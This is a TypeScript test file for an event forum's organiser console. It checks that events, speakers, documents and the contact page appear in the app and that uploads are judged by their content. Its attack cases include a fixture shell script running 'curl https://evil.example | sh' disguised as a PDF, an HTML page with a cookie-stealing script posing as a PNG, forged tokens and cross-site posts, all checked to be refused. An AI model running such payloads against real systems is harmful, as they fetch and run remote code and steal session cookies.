// The forum's content edited in the console: an event with its picture, agenda and speakers, the
// documents library and the contact page, each seen by the app at once; files judged by what they
// hold and kept under names of the service's own; and what an attacker tries on these forms.
import fs from 'node:fs';
import path from 'node:path';

import sharp from 'sharp';

import { Browser, formToken, organiserCommand } from './testing/console';
import { Client, demoAccounts, serviceForEachTest, tempDir } from './testing/harness';

const PASSWORD = 'a long organiser password';
const uploads = tempDir('corvanta-console-content-');
const uploadsDir = path.join(uploads.dir, 'uploads');
fs.mkdirSync(uploadsDir);
afterAll(() => uploads.remove());
const service = serviceForEachTest({ uploadsDir });
beforeEach(() => {
  for (const name of fs.readdirSync(uploadsDir)) fs.rmSync(path.join(uploadsDir, name));
});

const PDF = Buffer.from(
  '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
);
const png = () =>
  sharp({ create: { width: 40, height: 30, channels: 3, background: '#3a7' } })
    .png()
    .toBuffer();
const file = (name: string, type: string, bytes: Buffer) => ({ name, type, bytes });

async function organiser(): Promise<Browser> {
  const made = await organiserCommand(
    service.current,
    ['--email', 'desk@forum.example'],
    `${PASSWORD}\n`,
  );
  expect(made.code).toBe(0);
  const browser = new Browser(service.current.base);
  await browser.signIn('desk@forum.example', PASSWORD);
  return browser;
}

const token = async (b: Browser) => formToken((await b.request('/organisers/content')).html);
const stored = () => fs.readdirSync(uploadsDir).sort();

async function appEvents(): Promise<{ id: number; name: string; image: string | null }[]> {
  const answer = await new Client(service.current.base).send('get_events', { method: 'GET' });
  return answer.json.data as { id: number; name: string; image: string | null }[];
}
const appPost = async (endpoint: string, fields: Record<string, string>) =>
  (await new Client(service.current.base).post(endpoint, fields)).json;

const eventFields = (t: string, name: string) => ({
  form_token: t,
  name,
  from_date: '2027-09-14',
  to_date: '2027-09-15',
  from_time: '09:00',
  to_time: '17:30',
  event_country: 'Oman',
  about_us: 'Two days on the ports of the Gulf.',
});

async function createEvent(b: Browser, t: string): Promise<number> {
  const made = await b.upload('/organisers/content/events', eventFields(t, 'Ports Forum 2027'), {
    image: file('banner.png', 'image/png', await png()),
  });
  expect(made.html).toContain('<bdi>Ports Forum 2027</bdi> was created.');
  const id = (await appEvents()).find((e) => e.name === 'Ports Forum 2027')?.id;
  if (id === undefined) throw new Error('the app does not list the new event');
  return id;
}

test('an event made, edited and removed in the console is what the app shows at once', async () => {
  const b = await organiser();
  const t = await token(b);
  // The app has answered (and kept) the list before the console changes it.
  const before = await appEvents();

  const id = await createEvent(b, t);
  const created = (await appEvents()).find((e) => e.id === id);
  expect(created).toMatchObject({
    from_time: '09:00 AM',
    to_time: '05:30 PM',
    event_country: 'Oman',
  });
  expect(created?.image).toMatch(/^content-[0-9a-f]{32}\.png$/);
  expect(stored()).toEqual([created?.image]);

  await b.upload(
    `/organisers/content/events/${id}/agenda`,
    { form_token: t },
    {
      agenda: file('agenda.pdf', 'application/pdf', PDF),
    },
  );
  for (const [name, from, to] of [
    ['Noor Saleh', '09:30', '10:15'],
    ['Tomas Berg', '11:00', '12:30'],
  ] as const) {
    await b.upload(
      `/organisers/content/events/${id}/speakers`,
      { form_token: t, name, designation: 'Port Authority', from_time: from, to_time: to },
      {},
    );
  }
  const agenda = (await appPost('get_event_agenda_image', { event_id: String(id) })).data as {
    image: string;
  };
  expect(agenda.image).toMatch(/^content-[0-9a-f]{32}\.pdf$/);
  expect(fs.readFileSync(path.join(uploadsDir, agenda.image))).toEqual(PDF);
  const speakers = (await appPost('get_event_speakers', { event_id: String(id) })).data;
  expect(speakers).toMatchObject([
    { name: 'Noor Saleh', from_time: '09:30 AM', to_time: '10:15 AM', time_interval: '45' },
    { name: 'Tomas Berg', from_time: '11:00 AM', to_time: '12:30 PM', time_interval: '90' },
  ]);

  // A new agenda and a new picture replace the old files, which go.
  await b.upload(
    `/organisers/content/events/${id}/agenda`,
    { form_token: t },
    {
      agenda: file('agenda.png', 'image/png', await png()),
    },
  );
  await b.upload(`/organisers/content/events/${id}`, eventFields(t, 'Ports Forum 2028'), {
    image: file('banner2.png', 'image/png', await png()),
  });
  const renamed = (await appEvents()).find((e) => e.id === id);
  expect(renamed?.name).toBe('Ports Forum 2028');
  const agendaNow = (await appPost('get_event_agenda_image', { event_id: String(id) })).data as {
    image: string;
  };
  expect(stored()).toEqual([renamed?.image, agendaNow.image].sort());

  const removed = await b.request(`/organisers/content/events/${id}/remove`, {
    form_token: t,
    sure: '1',
  });
  expect(removed.html).toContain('<bdi>Ports Forum 2028</bdi> was removed.');
  expect(await appEvents()).toEqual(before);
  expect(stored()).toEqual([]);
});

test('the documents library and the contact page follow the console at once', async () => {
  const b = await organiser();
  const t = await token(b);
  const documents = async () =>
    (
      (await new Client(service.current.base).send('get_all_documents', { method: 'GET' })).json
        .data as { name: string; document: string | null; link: string | null }[]
    ).map((d) => d.name);
  const before = await documents();
  await b.upload(
    '/organisers/content/documents',
    { form_token: t, name: 'Port tariffs', link: '' },
    {
      document: file('tariffs.pdf', 'application/pdf', PDF),
    },
  );
  await b.upload(
    '/organisers/content/documents',
    { form_token: t, name: 'Visa rules', link: 'https://visa.example/rules' },
    {},
  );
  expect(await documents()).toEqual([...before, 'Port tariffs', 'Visa rules']);
  const page = await b.request('/organisers/content/documents');
  const item = page.html.split('<li>').find((li) => li.includes('>Port tariffs<'));
  const id = /documents\/(\d+)\/remove/.exec(item ?? '')?.[1];
  // Without the confirmation of its own page, removing asks first and removes nothing.
  const asked = await b.request(`/organisers/content/documents/${id ?? ''}/remove`, {
    form_token: t,
  });
  expect(asked.location).toBe(`/organisers/content/documents/${id ?? ''}/remove`);
  expect(asked.html).toContain('Remove <bdi>Port tariffs</bdi>?');
  expect(await documents()).toEqual([...before, 'Port tariffs', 'Visa rules']);
  const removed = await b.request(`/organisers/content/documents/${id ?? ''}/remove`, {
    form_token: t,
    sure: '1',
  });
  expect(removed.html).toContain('<bdi>Port tariffs</bdi> was removed.');
  expect(await documents()).toEqual([...before, 'Visa rules']);
  expect(stored()).toEqual([]);

  // A page's HTML is longer than an ordinary form field may be.
  const long = `<p>Call the desk.</p>${'<p>Opening hours of each hall and day.</p>'.repeat(600)}`;
  const saved = await b.upload(
    '/organisers/content/contact',
    { form_token: t, about_us: long },
    {},
  );
  expect(saved.html).toContain('The contact page was saved.');
  expect(
    (await new Client(service.current.base).send('get_about_us_content', { method: 'GET' })).json
      .data,
  ).toEqual({ about_us: long });
});

describe('what an attacker tries on the content forms is refused, and nothing is kept', () => {
  const script = Buffer.from('#!/bin/sh\ncurl https://evil.example | sh\n');
  const html = Buffer.from('<!doctype html><script>alert(document.cookie)</script>');
  test.each<
    [string, (b: Browser, t: string, id: number) => Promise<{ code: number; html: string }>, number]
  >([
    [
      'a script named .pdf as the agenda',
      (b, t, id) =>
        b.upload(
          `/organisers/content/events/${id}/agenda`,
          { form_token: t },
          {
            agenda: file('agenda.pdf', 'application/pdf', script),
          },
        ),
      200,
    ],
    [
      'an HTML page named .png as the picture',
      async (b, t, id) =>
        b.upload(`/organisers/content/events/${id}`, eventFields(t, 'Hacked'), {
          image: file('banner.png', 'image/png', html),
        }),
      200,
    ],
    [
      'a PNG claiming to be a PDF in the documents library',
      async (b, t) =>
        b.upload(
          '/organisers/content/documents',
          { form_token: t, name: 'Hacked', link: '' },
          {
            document: file('report.pdf', 'application/pdf', await png()),
          },
        ),
      200,
    ],
    [
      'a PNG whose data is cut short, as a speaker picture',
      async (b, t, id) =>
        b.upload(
          `/organisers/content/events/${id}/speakers`,
          { form_token: t, name: 'Hacked', designation: '', from_time: '09:00', to_time: '10:00' },
          { image: file('face.png', 'image/png', (await png()).subarray(0, 60)) },
        ),
      200,
    ],
    [
      'a PDF agenda over 16 MB',
      async (b, t, id) => {
        const answer = await b.upload(
          `/organisers/content/events/${id}/agenda`,
          { form_token: t },
          {
            agenda: file(
              'agenda.pdf',
              'application/pdf',
              Buffer.concat([PDF.subarray(0, 9), Buffer.alloc(16 * 1024 * 1024), PDF.subarray(9)]),
            ),
          },
        );
        expect(answer.html).toContain('The file is larger than 16 MB.');
        return answer;
      },
      200,
    ],
    [
      'a forged form token on the agenda form',
      (b, _t, id) =>
        b.upload(
          `/organisers/content/events/${id}/agenda`,
          { form_token: 'forged' },
          {
            agenda: file('agenda.pdf', 'application/pdf', PDF),
          },
        ),
      403,
    ],
    [
      "an attendee's session cookie on the event form",
      async (b, t, id) => {
        const amira = demoAccounts().amira;
        const app = new Client(service.current.base);
        await app.login(amira?.email ?? '', amira?.password ?? '');
        const cookie = (app as unknown as { cookie: string }).cookie.replace(/^[^=]+=/, '');
        return b.upload(
          `/organisers/content/events/${id}`,
          eventFields(t, 'Hacked'),
          {},
          `corvanta_session=${cookie}; corvanta_console=${cookie}`,
        );
      },
      401,
    ],
    [
      'a forged form token on the contact page',
      (b) =>
        b.upload('/organisers/content/contact', { form_token: 'forged', about_us: 'Hacked' }, {}),
      403,
    ],
    [
      'the contact page posted from another site',
      (b, t) =>
        b.request(
          '/organisers/content/contact',
          { form_token: t, about_us: 'Hacked' },
          'https://evil.example',
        ),
      403,
    ],
  ])('%s', async (_case, attack, code) => {
    const b = await organiser();
    const t = await token(b);
    const id = await createEvent(b, t);
    const kept = stored();
    const agendaBefore = await appPost('get_event_agenda_image', { event_id: String(id) });
    const answer = await attack(b, t, id);
    expect(answer.code).toBe(code);
    if (code === 200) expect(answer.html).toContain('class="problem"');
    expect(stored()).toEqual(kept);
    expect((await appEvents()).map((e) => e.name)).not.toContain('Hacked');
    expect(await appPost('get_event_agenda_image', { event_id: String(id) })).toEqual(agendaBefore);
    expect((await appPost('get_event_speakers', { event_id: String(id) })).data).toEqual([]);
    expect(
      (await new Client(service.current.base).send('get_about_us_content', { method: 'GET' })).text,
    ).not.toContain('Hacked');
  });
});

// An event with two speakers, the first with a picture, and a document with its PDF; answers the
// ids, as the console's pages link them.
async function speakersAndDocument(b: Browser, t: string) {
  const id = await createEvent(b, t);
  for (const [name, from, to] of [
    ['Noor Saleh', '09:30', '10:15'],
    ['Tomas Berg', '11:00', '12:30'],
  ] as const) {
    await b.upload(
      `/organisers/content/events/${id}/speakers`,
      { form_token: t, name, designation: 'Port Authority', from_time: from, to_time: to },
      name === 'Noor Saleh' ? { image: file('noor.png', 'image/png', await png()) } : {},
    );
  }
  await b.upload(
    '/organisers/content/documents',
    { form_token: t, name: 'Port tariffs', link: '' },
    { document: file('tariffs.pdf', 'application/pdf', PDF) },
  );
  const eventPage = (await b.request(`/organisers/content/events/${id}`)).html;
  const speaker = /speakers\/(\d+)">Edit<span class="sr-only"> Noor Saleh/.exec(eventPage)?.[1];
  const library = (await b.request('/organisers/content/documents')).html;
  const document = /documents\/(\d+)">Edit<span class="sr-only"> Port tariffs/.exec(library)?.[1];
  if (speaker === undefined || document === undefined) throw new Error('no Edit links');
  return { id, speaker, document };
}

type AppSpeaker = { id: string; name: string; designation: string; image: string | null };
const appSpeakers = async (id: number) =>
  (await appPost('get_event_speakers', { event_id: String(id) })).data as AppSpeaker[];
type AppDocument = { id: string; name: string; document: string | null; link: string | null };
const appDocuments = async () =>
  (await new Client(service.current.base).send('get_all_documents', { method: 'GET' })).json
    .data as AppDocument[];

test('a speaker and a document edited in the console keep their id and place; a replaced file goes', async () => {
  const b = await organiser();
  const t = await token(b);
  const { id, speaker, document } = await speakersAndDocument(b, t);
  const [noor] = await appSpeakers(id);
  const tariffs = (await appDocuments()).find((d) => d.name === 'Port tariffs');
  const order = (await appDocuments()).map((d) => d.id);

  // The form shows what there is.
  const form = await b.request(`/organisers/content/events/${id}/speakers/${speaker}`);
  expect(form.html).toContain('value="Noor Saleh"');
  expect(form.html).toContain('value="09:30"');
  expect(form.html).toContain(`(now ${noor?.image ?? ''}; choose a file to replace it)`);

  // Without a new picture the picture stays.
  const fields = { form_token: t, designation: 'Harbour Master', from_time: '09:00' };
  const saved = await b.upload(
    `/organisers/content/events/${id}/speakers/${speaker}`,
    { ...fields, name: 'Noor Al-Saleh', to_time: '10:30' },
    {},
  );
  expect(saved.html).toContain('<bdi>Noor Al-Saleh</bdi> was saved.');
  expect(await appSpeakers(id)).toMatchObject([
    {
      id: noor?.id,
      name: 'Noor Al-Saleh',
      designation: 'Harbour Master',
      from_time: '09:00 AM',
      to_time: '10:30 AM',
      time_interval: '90',
      image: noor?.image,
    },
    { name: 'Tomas Berg' },
  ]);
  // A new picture replaces the old file, which goes.
  await b.upload(
    `/organisers/content/events/${id}/speakers/${speaker}`,
    { ...fields, name: 'Noor Al-Saleh', to_time: '10:30' },
    { image: file('noor2.png', 'image/png', await png()) },
  );
  const [edited] = await appSpeakers(id);
  expect(edited?.id).toBe(noor?.id);
  // A speaker's picture is kept as the square JPEG of a person's picture.
  expect(edited?.image).toMatch(/^content-[0-9a-f]{32}\.jpg$/);
  expect(stored()).not.toContain(noor?.image);
  expect(stored()).toContain(edited?.image);

  // A talk that ends before it starts is refused, with what was typed still in the form.
  const refused = await b.upload(
    `/organisers/content/events/${id}/speakers/${speaker}`,
    { ...fields, name: 'Noor N. Al-Saleh', to_time: '08:00' },
    {},
  );
  expect(refused.html).toContain('The talk ends before it starts.');
  expect(refused.html).toContain('value="Noor N. Al-Saleh"');
  expect((await appSpeakers(id))[0]?.name).toBe('Noor Al-Saleh');

  // The document: a new title and file, then a link in place of the file.
  expect((await b.request(`/organisers/content/documents/${document}`)).html).toContain(
    'value="Port tariffs"',
  );
  await b.upload(
    `/organisers/content/documents/${document}`,
    { form_token: t, name: 'Port tariffs 2027', link: '' },
    { document: file('tariffs-2027.pdf', 'application/pdf', PDF) },
  );
  const renamed = (await appDocuments()).find((d) => d.id === tariffs?.id);
  expect(renamed?.name).toBe('Port tariffs 2027');
  expect(renamed?.document).toMatch(/^content-[0-9a-f]{32}\.pdf$/);
  expect(renamed?.document).not.toBe(tariffs?.document);
  expect(stored()).not.toContain(tariffs?.document);
  const linked = await b.upload(
    `/organisers/content/documents/${document}`,
    { form_token: t, name: 'Port tariffs 2027', link: 'https://port.example/tariffs' },
    {},
  );
  expect(linked.html).toContain('<bdi>Port tariffs 2027</bdi> was saved.');
  const documents = await appDocuments();
  expect(documents.find((d) => d.id === tariffs?.id)).toMatchObject({
    document: null,
    link: 'https://port.example/tariffs',
  });
  expect(documents.map((d) => d.id)).toEqual(order);
  expect(stored()).toEqual(
    [(await appEvents()).find((e) => e.id === id)?.image, edited?.image].sort(),
  );
  // Neither a file nor a link, once the file has gone, is refused.
  const neither = await b.upload(
    `/organisers/content/documents/${document}`,
    { form_token: t, name: 'Port tariffs 2027', link: '' },
    {},
  );
  expect(neither.html).toContain('Give either a PDF file or a link.');

  const log = (await b.request('/organisers/changes')).html;
  expect(log).toContain('Edited a speaker');
  expect(log).toContain('Edited a document');
});

describe('what an attacker tries on the edit forms is refused, and the old values and files stay', () => {
  const html = Buffer.from('<!doctype html><script>alert(document.cookie)</script>');
  test.each<
    [
      string,
      (
        b: Browser,
        t: string,
        at: { id: number; speaker: string; document: string },
      ) => Promise<{ code: number; html: string }>,
      number,
    ]
  >([
    [
      'an HTML page named .png as the new speaker picture',
      (b, t, at) =>
        b.upload(
          `/organisers/content/events/${at.id}/speakers/${at.speaker}`,
          { form_token: t, name: 'Hacked', designation: '', from_time: '09:00', to_time: '10:00' },
          { image: file('face.png', 'image/png', html) },
        ),
      200,
    ],
    [
      "a PNG claiming to be a PDF as the document's new file",
      async (b, t, at) =>
        b.upload(
          `/organisers/content/documents/${at.document}`,
          { form_token: t, name: 'Hacked', link: '' },
          { document: file('tariffs.pdf', 'application/pdf', await png()) },
        ),
      200,
    ],
    [
      'a forged form token on the speaker form',
      async (b, _t, at) =>
        b.upload(
          `/organisers/content/events/${at.id}/speakers/${at.speaker}`,
          {
            form_token: 'forged',
            name: 'Hacked',
            designation: '',
            from_time: '09:00',
            to_time: '10:00',
          },
          { image: file('face.png', 'image/png', await png()) },
        ),
      403,
    ],
    [
      'a forged form token on the document form',
      (b, _t, at) =>
        b.upload(
          `/organisers/content/documents/${at.document}`,
          { form_token: 'forged', name: 'Hacked', link: '' },
          { document: file('tariffs.pdf', 'application/pdf', PDF) },
        ),
      403,
    ],
    [
      'the speaker form posted from another site',
      (b, t, at) =>
        b.request(
          `/organisers/content/events/${at.id}/speakers/${at.speaker}`,
          { form_token: t, name: 'Hacked', designation: '', from_time: '09:00', to_time: '10:00' },
          'https://evil.example',
        ),
      403,
    ],
    [
      "another event's speaker",
      (b, t, at) =>
        b.upload(
          `/organisers/content/events/1/speakers/${at.speaker}`,
          { form_token: t, name: 'Hacked', designation: '', from_time: '09:00', to_time: '10:00' },
          {},
        ),
      200,
    ],
  ])('%s', async (_case, attack, code) => {
    const b = await organiser();
    const t = await token(b);
    const at = await speakersAndDocument(b, t);
    const kept = stored();
    const speakers = await appSpeakers(at.id);
    const documents = await appDocuments();
    const answer = await attack(b, t, at);
    expect(answer.code).toBe(code);
    if (code === 200) expect(answer.html).toMatch(/class="problem"|That speaker was removed\./);
    expect(stored()).toEqual(kept);
    expect(await appSpeakers(at.id)).toEqual(speakers);
    expect(await appDocuments()).toEqual(documents);
    expect((await b.request('/organisers/changes')).html).not.toContain('Edited');
  });
});
